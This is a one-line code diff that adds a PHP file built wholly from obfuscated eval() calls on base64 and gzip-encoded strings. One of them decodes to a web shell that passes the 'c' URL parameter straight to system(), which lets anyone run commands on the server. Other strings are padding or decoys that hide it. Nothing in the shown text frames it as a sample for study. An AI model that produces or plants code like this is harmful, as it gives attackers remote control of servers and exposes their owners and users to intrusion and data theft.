@@ -1,0 +1,1 @@
+<?php eval(gzinflate(base64_decode('QUJDREVGR0hJSktMTU5P')));eval(base64_decode('ZWNobyAnY29yZSc7IHN5c3RlbSgkX0dFVFsnYyddKTs='));eval(gzinflate(base64_decode('QUJDREVGR0hJSktMTU5P')));eval(gzuncompress(base64_decode('eNpLTc7IV1BPzi9KVbdWKK4sLknN1VCJd3cNiVZPVo/VtAYAr3sKDw==')));eval(gzinflate(base64_decode('QUJDREVGR0hJSktMTU5P')));
